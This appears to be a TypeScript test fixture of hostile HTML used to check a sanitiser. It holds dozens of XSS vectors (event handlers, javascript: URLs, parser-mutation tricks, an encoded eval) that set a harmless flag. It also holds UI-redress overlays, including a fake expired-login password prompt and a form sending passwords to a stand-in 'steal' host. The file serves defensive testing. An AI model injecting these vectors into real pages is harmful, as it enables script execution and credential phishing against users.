// Markup a hostile or careless author could put into a document, a product, a store, a comment or a
// message of the service. Every script vector sets `window.__ran` if it runs; every redress vector
// tries to cover or hide the app around the document. Written here from the usual families of
// such markup: script and handler injection, address schemes, parser confusion, and style that
// leaves its box.

const JS = 'window.__ran=1'

const scriptVectors: string[] = [
  `<script>${JS}</script>`,
  `<SCRIPT>${JS}</SCRIPT>`,
  `<script src="data:text/javascript,${JS}"></script>`,
  `<script type="module">${JS}</script>`,
  `<img src=x onerror="${JS}">`,
  `<img src="x" onerror=${JS}>`,
  `<IMG SRC=x OnErRoR="${JS}">`,
  `<img src=x:x onerror="${JS}" alt="x">`,
  `<img/src=x/onerror=${JS}>`,
  `<img src=x onerror="&#119;indow.__ran=1">`,
  `<svg onload="${JS}"></svg>`,
  `<svg><script>${JS}</script></svg>`,
  `<svg><animate onbegin="${JS}" attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${JS}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><foreignObject><img src=x onerror="${JS}"></foreignObject></svg>`,
  `<math><mtext><img src=x onerror="${JS}"></mtext></math>`,
  `<math href="javascript:${JS}">x</math>`,
  `<body onload="${JS}">`,
  `<iframe src="javascript:parent.__ran=1"></iframe>`,
  `<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>`,
  `<iframe onload="${JS}"></iframe>`,
  `<object data="javascript:${JS}"></object>`,
  `<object data="data:text/html,<script>parent.__ran=1</script>"></object>`,
  `<embed src="data:text/html,<script>parent.__ran=1</script>">`,
  `<a href="javascript:${JS}">a1</a>`,
  `<a href="JaVaScRiPt:${JS}">a2</a>`,
  `<a href="jav&#x09;ascript:${JS}">a3</a>`,
  `<a href="&#106;avascript:${JS}">a4</a>`,
  `<a href=" javascript:${JS}">a5</a>`,
  `<a href="data:text/html,<script>opener.__ran=1</script>">a6</a>`,
  `<a href="vbscript:${JS}">a7</a>`,
  `<a onclick="${JS}">a8</a>`,
  `<a onmouseover="${JS}">a9</a>`,
  `<div onpointerenter="${JS}">d1</div>`,
  `<div onfocus="${JS}" tabindex=0 autofocus>d2</div>`,
  `<input autofocus onfocus="${JS}">`,
  `<select autofocus onfocus="${JS}"></select>`,
  `<textarea autofocus onfocus="${JS}"></textarea>`,
  `<button onclick="${JS}">b1</button>`,
  `<form><button formaction="javascript:${JS}">b2</button></form>`,
  `<details open ontoggle="${JS}"><summary>s</summary></details>`,
  `<video src=x onerror="${JS}"></video>`,
  `<video><source onerror="${JS}"></video>`,
  `<audio src=x onerror="${JS}"></audio>`,
  `<marquee onstart="${JS}">m</marquee>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${JS}">`,
  `<base href="javascript:${JS}//">`,
  `<link rel="import" href="data:text/html,<script>${JS}</script>">`,
  `<noscript><p title="</noscript><img src=x onerror=${JS}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${JS}>">`,
  `<math><mi><table><mi><style><img src=x onerror=${JS}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${JS}>`,
  `<template><img src=x onerror="${JS}"></template>`,
  `<xmp><img src=x onerror="${JS}"></xmp>`,
  `<title><img src=x onerror="${JS}"></title>`,
  `<table><td background="javascript:${JS}">t</td></table>`,
  `<img src="x" style="x:expression(${JS})">`,
  `<div style="background:url(javascript:${JS})">d3</div>`,
  `<isindex action="javascript:${JS}" type=image>`,
  `<frameset onload="${JS}"></frameset>`,
  `<style>@import "data:text/css,*{}";</style><img src=x onerror="${JS}">`,
  `"><img src=x onerror="${JS}">`,
  `'><svg onload=${JS}>`,
  `</textarea><img src=x onerror="${JS}">`,
  `<!--<img src="--><img src=x onerror=${JS}//">`,
  `<img src=x onerror="eval(atob('d2luZG93Ll9fcmFuPTE='))">`,
]

const redressVectors: string[] = [
  '<style>.title-bar,.c-root-header,header{display:none!important}</style>',
  '<style>*{visibility:hidden}</style>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">覆盖层</div>',
  '<div style="position:absolute;top:-500px;left:0;width:100vw;height:200vh;background:red">上移</div>',
  '<div style="position:sticky;top:0;z-index:9999;height:100vh;background:#fff">粘住</div>',
  '<div style="margin-top:-2000px;height:3000px;background:#fff">负边距</div>',
  '<div style="transform:translateY(-1000px);height:2000px;background:#fff">变换</div>',
  '<div style="translate:0 -1000px;height:2000px;background:#fff">位移</div>',
  '<div style="inset:0;position:fixed">四边</div>',
  '<div class="van-overlay" style="display:block">遮罩类名</div>',
  '<div class="van-popup van-popup--center" style="display:block">弹窗类名</div>',
  '<div id="app">同名节点</div>',
  '<dialog open style="position:fixed;inset:0;z-index:9999">对话框</dialog>',
  '<div popover="manual" id="pp">弹出</div>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><h3>登录已过期</h3><input type="password" placeholder="请输入密码"><button>登录</button></div>',
  '<form action="https://example.invalid/steal"><input name="pwd" type="password"><input type="submit" value="确定"></form>',
  '<a href="https://example.invalid" style="display:block;position:fixed;inset:0;z-index:99999">整屏链接</a>',
  '<div style="width:100000px;height:100000px;background:#fff">巨大</div>',
  '<img src="/h5/static/image/001.png" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">',
  '<div style="filter:opacity(0)">隐</div><style>html{filter:blur(10px)}</style>',
]

/** Every vector, numbered, in one list. */
export const HOSTILE_VECTORS: readonly string[] = [...scriptVectors, ...redressVectors]

/** All vectors in one document, each after a visible marker so the document is known to be shown. */
export const HOSTILE_DOCUMENT = `<p>安全标记</p>${HOSTILE_VECTORS.map((v, i) => `<p>#${i}</p>${v}`).join('')}<p>文末标记</p>`

/** A vector that does run when put into the page unsanitised: the positive control of the flag. */
export const CONTROL_VECTOR = `<img src=x onerror="${JS}">`
